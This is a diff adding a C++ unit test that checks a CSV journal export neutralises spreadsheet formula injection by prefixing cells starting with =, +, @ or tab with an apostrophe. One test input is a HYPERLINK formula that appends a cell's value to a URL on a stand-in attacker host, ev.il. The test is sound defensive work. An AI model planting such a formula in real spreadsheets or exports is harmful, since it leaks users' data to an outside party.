@@ -23,6 +23,20 @@ TEST_F(Journal, CsvHasALineForEachRowWithItsHeader)
                                               R"("D2",2026-02-01,"Nájem ""únor"", sklad",1210.00,1000.00 )"));
 }
 
+// A spreadsheet that opens the file evaluates a text that looks like a formula. Says() reads the tab as a blank.
+TEST_F(Journal, CsvTextsThatLookLikeFormulasAreWrittenAsText)
+{
+    addDocument("=1+1", {2026, 3, 1}, R"(=HYPERLINK("http://ev.il/?"&A2;"Klik"))", {});
+    addDocument("D5", {2026, 3, 2}, "+420 123", {});
+    addDocument("D6", {2026, 3, 3}, "@SUM(A1)", {});
+    addDocument("D7", {2026, 3, 4}, "\tx", {});
+    addDocument("D8", {2026, 3, 5}, "a=b-c", {});
+    writeExport(db, byNumber, shortShape, SheetFormat::Csv, file("csv"));
+    EXPECT_THAT(textOfFile(file("csv")),
+                AllOf(Says(R"x("'=1+1",2026-03-01,"'=HYPERLINK(""http://ev.il/?""&A2;""Klik"")")x"),
+                      Says(R"x("'+420 123")x"), Says(R"x("'@SUM(A1)")x"), Says("\"' x\""), Says(R"x("a=b-c")x")));
+}
+
 TEST_F(Journal, AWorkbookHasRealNumbersAndDatesAndNoIds)
 {
     writeExport(db, byNumber, {"plné"}, SheetFormat::Xlsx, file("xlsx"));
